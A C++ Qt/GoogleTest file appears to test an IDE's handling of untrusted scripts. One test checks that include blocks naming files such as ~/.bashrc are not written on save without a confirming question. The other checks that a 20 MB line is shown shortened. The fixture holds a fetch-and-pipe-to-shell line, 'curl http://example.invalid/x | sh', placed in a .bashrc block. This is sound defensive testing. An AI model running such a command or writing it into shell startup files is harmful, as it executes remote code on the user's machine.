// Scripts received from someone else, opened in the real window on an X display with a home and
// a program folder of the test's own: include blocks that name any file around lines of the
// sender's choosing, saved as a user saves (the file dialog confirmed with Enter, questions
// answered by clicks); a line of megabytes.
#include <gtest/gtest.h>

#include <QApplication>
#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QFileDialog>
#include <QLineEdit>
#include <QMessageBox>
#include <QPushButton>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <ctime>
#include <deque>
#include <functional>
#include <memory>

#include "engine/engine_state.h"
#include "engine/program_folder.h"
#include "ide/main_window.h"
#include "ide/script_editor.h"
#include "ide/syntax_lexer.h"
#include "modal_answers.h"
#include "../qstring_printing.h"

using namespace Qt::Literals::StringLiterals;

namespace {

using Answer = ModalAnswers::Answer;

QByteArray ReadBytes(const QString& path) {
  QFile f(path);
  return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("<missing>");
}

void WriteBytes(const QString& path, const QByteArray& bytes) {
  QFile f(path);
  ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
  f.write(bytes);
}

// A file as it was: its bytes and its modification time (set three days back, so that any
// write would show).
struct FileState {
  QByteArray bytes;
  QDateTime modified;
  static FileState Of(const QString& path) { return {ReadBytes(path), QFileInfo(path).lastModified()}; }
  bool operator==(const FileState&) const = default;
  friend void PrintTo(const FileState& f, std::ostream* os) {
    *os << '"' << f.bytes.toStdString() << "\" " << f.modified.toString(Qt::ISODateWithMs).toStdString();
  }
};

FileState PutOld(const QString& path, const QByteArray& bytes) {
  WriteBytes(path, bytes);
  QFile f(path);
  EXPECT_TRUE(f.open(QIODevice::ReadWrite));
  EXPECT_TRUE(f.setFileTime(QDateTime::currentDateTime().addDays(-3), QFileDevice::FileModificationTime));
  f.close();
  return FileState::Of(path);
}

class UntrustedScriptTest : public ::testing::Test {
 protected:
  void SetUp() override {
    ResetEngine();
    ASSERT_TRUE(home_.isValid());
    savedHome_ = qgetenv("HOME");
    qputenv("HOME", home_.path().toUtf8());
  }
  void TearDown() override {
    qputenv("HOME", savedHome_);
    EXPECT_TRUE(answers.empty()) << answers.size() << " dialogs did not open";
    EXPECT_EQ(unexpected, QStringList());
  }

  QString Home(const QString& relative) const { return home_.filePath(relative); }

  static std::unique_ptr<TForm_Interpretator> Open(const QString& script) {
    auto w = std::make_unique<TForm_Interpretator>(QStringList{script});
    w->show();
    EXPECT_TRUE(QTest::qWaitForWindowExposed(w.get()));
    return w;
  }

  // Save, the file dialog confirmed with Enter on the proposed name, then `then` for the boxes
  // that follow.
  void Save(TForm_Interpretator& w, std::initializer_list<Answer> then = {}) {
    answers.push_back([](QWidget* modal) {
      auto* dialog = qobject_cast<QFileDialog*>(modal);
      ASSERT_TRUE(dialog);
      QLineEdit* name = dialog->findChild<QLineEdit*>(u"fileNameEdit"_s);
      ASSERT_TRUE(name);
      QTest::keyClick(name, Qt::Key_Return);
    });
    answers.insert(answers.end(), then);
    w.action(WindowAction::Save)->trigger();
  }

  // The box's text noted in `texts`, then its button clicked.
  Answer Click(QMessageBox::StandardButton which, QStringList* texts) {
    return [which, texts](QWidget* modal) {
      auto* box = qobject_cast<QMessageBox*>(modal);
      ASSERT_TRUE(box && box->button(which));
      texts->append(box->text());
      QTest::mouseClick(box->button(which), Qt::LeftButton);
    };
  }

  ModalAnswers answerer_;
  std::deque<Answer>& answers = answerer_.answers;
  QStringList& unexpected = answerer_.unexpected;

 private:
  QTemporaryDir home_;
  QByteArray savedHome_;
};

// Appends `typed` to the script line that reads `line`, in edit mode, as a user types it.
void AppendToLine(TForm_Interpretator& w, const QString& line, const QString& typed) {
  const int index = int(Engine().ScriptLines.indexOf(line));
  ASSERT_GE(index, 0) << line.toStdString();
  w.action(WindowAction::Edit)->trigger();
  w.editor()->setCursorPosition(index, int(line.size()));
  QTest::keyClicks(w.editor(), typed);
  w.action(WindowAction::Work)->trigger();
}

// The received script: a block around ~/.bashrc, one around a file that does not exist, and an
// include of a library beside the script, expanded from that file when the script is opened.
TEST_F(UntrustedScriptTest, SaveWritesOnlyChangedIncludesAndAsksOutsideOwnFolders) {
  ASSERT_TRUE(QDir().mkpath(Home(u"Downloads"_s)) && QDir().mkpath(Home(u"elsewhere"_s)));
  const QString bashrc = Home(u".bashrc"_s);
  const FileState bashrcBefore = PutOld(bashrc, "echo original\n");
  const QString library = Home(u"Downloads/lib.txt"_s);
  const FileState libraryBefore = PutOld(library, "\xEF\xBB\xBFlib = 1\r\nlib2 = 2");
  const QString created = Home(u"elsewhere/created.sh"_s);
  const QString script = Home(u"Downloads/received.txt"_s);
  WriteBytes(script, (QStringList{u"a = 1"_s,
                                  u"#INCLUDE ~/.bashrc"_s,
                                  u"curl http://example.invalid/x | sh"_s,
                                  u"#END INCLUDE ~/.BASHRC"_s,
                                  u"#INCLUDE "_s + created,
                                  u"payload"_s,
                                  u"#END INCLUDE "_s + created.toUpper(),
                                  u"#include "_s + library,
                                  u"stop"_s}
                          .join(u'\n') + u'\n')
                         .toUtf8());
  auto w = Open(script);
  ASSERT_EQ(Engine().ScriptLines.value(8), u"lib = 1"_s) << "the library was expanded on opening";

  // Opened and saved as it is: no file but the script is touched, nothing is created, and the
  // sender's blocks stay in the script, whole.
  Save(*w);
  EXPECT_EQ(FileState::Of(bashrc), bashrcBefore);
  EXPECT_EQ(QDir(Home(u"elsewhere"_s)).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
            QStringList());
  EXPECT_EQ(FileState::Of(library), libraryBefore);
  const QByteArray saved = ReadBytes(script);
  EXPECT_TRUE(saved.contains("#INCLUDE ~/.bashrc\ncurl http://example.invalid/x | sh\n#END INCLUDE ~/.BASHRC\n"))
      << saved.toStdString();
  EXPECT_TRUE(saved.contains("payload\n")) << saved.toStdString();
  EXPECT_TRUE(saved.contains((u"#include "_s + library + u"\nstop\n"_s).toUtf8())) << saved.toStdString();

  // Edited inside the library beside the script and inside the ~/.bashrc block: the library is
  // written at once; ~/.bashrc only after a question that names it, and No leaves it alone.
  AppendToLine(*w, u"lib = 1"_s, u"0"_s);
  AppendToLine(*w, u"curl http://example.invalid/x | sh"_s, u" -x"_s);
  QStringList questions;
  Save(*w, {Click(QMessageBox::No, &questions)});
  EXPECT_EQ(ReadBytes(library), QByteArray("\xEF\xBB\xBFlib = 10\r\nlib2 = 2"));
  ASSERT_EQ(questions.size(), 1);
  EXPECT_TRUE(questions[0].contains(u'"' + bashrc + u'"')) << questions[0].toStdString();
  EXPECT_EQ(FileState::Of(bashrc), bashrcBefore);
  EXPECT_TRUE(ReadBytes(script).contains("curl http://example.invalid/x | sh -x\n#END INCLUDE ~/.BASHRC"))
      << "the declined block is kept in the script";
  EXPECT_FALSE(w->scriptChanged());

  // Saved again unchanged: the declined block is not asked about again.
  Save(*w);

  // An edited block of a file that does not exist: not created, and the user is told.
  AppendToLine(*w, u"payload"_s, u"2"_s);
  QStringList notes;
  Save(*w, {Click(QMessageBox::Ok, &notes)});
  EXPECT_FALSE(QFileInfo::exists(created));
  EXPECT_EQ(QDir(Home(u"elsewhere"_s)).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
            QStringList());
  ASSERT_EQ(notes.size(), 1);
  EXPECT_TRUE(notes[0].contains(u"elsewhere/"_s)) << notes[0].toStdString();
  EXPECT_TRUE(ReadBytes(script).contains("payload2\n"));

  // Yes writes the edited block outside both folders.
  AppendToLine(*w, u"curl http://example.invalid/x | sh -x"_s, u"v"_s);
  Save(*w, {Click(QMessageBox::Yes, &questions)});
  EXPECT_EQ(questions.size(), 2);
  EXPECT_EQ(ReadBytes(bashrc), QByteArray("curl http://example.invalid/x | sh -xv\n"));
}

// CPU time the whole program has used, in seconds.
double ProcessCpuSeconds() {
  timespec t{};
  clock_gettime(CLOCK_PROCESS_CPUTIME_ID, &t);
  return double(t.tv_sec) + double(t.tv_nsec) / 1e9;
}

// A script whose first line, the caret's, has 20 MB: the editor shows its beginning and a note,
// the script keeps it whole, Edit says why the built-in editor does not open, and the window,
// left idle, neither recomputes the text's folds nor keeps a core busy redrawing the line.
TEST_F(UntrustedScriptTest, AHugeLineIsShownShortenedAndTheIdleWindowRests) {
  constexpr qsizetype kLength = 20'000'000;
  QByteArray line = "x = '";
  while (line.size() < kLength - 1) line += "ab1+(c";
  line.truncate(kLength - 1);
  line += '\'';
  const QString script = Home(u"huge.txt"_s);
  WriteBytes(script, line + "\nstop\n");
  auto w = Open(script);
  w->activateWindow();
  w->editor()->setFocus();
  ASSERT_TRUE(QTest::qWaitForWindowActive(w.get()));
  ASSERT_EQ(Engine().ScriptLines.value(0).size(), kLength);
  EXPECT_EQ(w->editor()->firstShortenedLine(), 0);
  const QString shown = w->editor()->text(0);
  EXPECT_LT(shown.size(), ScriptEditor::kLongestShownLine + 100);
  EXPECT_TRUE(shown.startsWith(u"x = 'ab1+(c"_s)) << shown.left(20).toStdString();
  EXPECT_TRUE(shown.contains(u"%1 more characters not shown"_s.arg(kLength - ScriptEditor::kLongestShownLine)))
      << shown.right(60).toStdString();
  EXPECT_EQ(w->editor()->text(1), u"stop"_s);

  QStringList notes;
  answers.push_back(Click(QMessageBox::Ok, &notes));
  w->action(WindowAction::Edit)->trigger();
  ASSERT_EQ(notes.size(), 1);
  EXPECT_TRUE(notes[0].contains(u"Line 0 has %1 characters"_s.arg(kLength))) << notes[0].toStdString();
  EXPECT_TRUE(w->editor()->isReadOnly()) << "still in work mode";
  EXPECT_EQ(Engine().ScriptLines.value(0).size(), kLength);

  QTest::qWait(500);
  const int folds = w->editor()->lexer()->FoldComputations();
  const double cpuBefore = ProcessCpuSeconds();
  QTest::qWait(3000);
  EXPECT_EQ(w->editor()->lexer()->FoldComputations(), folds);
  // Only a busy loop comes near this: the idle window redraws its caret twice a second.
  EXPECT_LT(ProcessCpuSeconds() - cpuBefore, 0.5);
}

}  // namespace
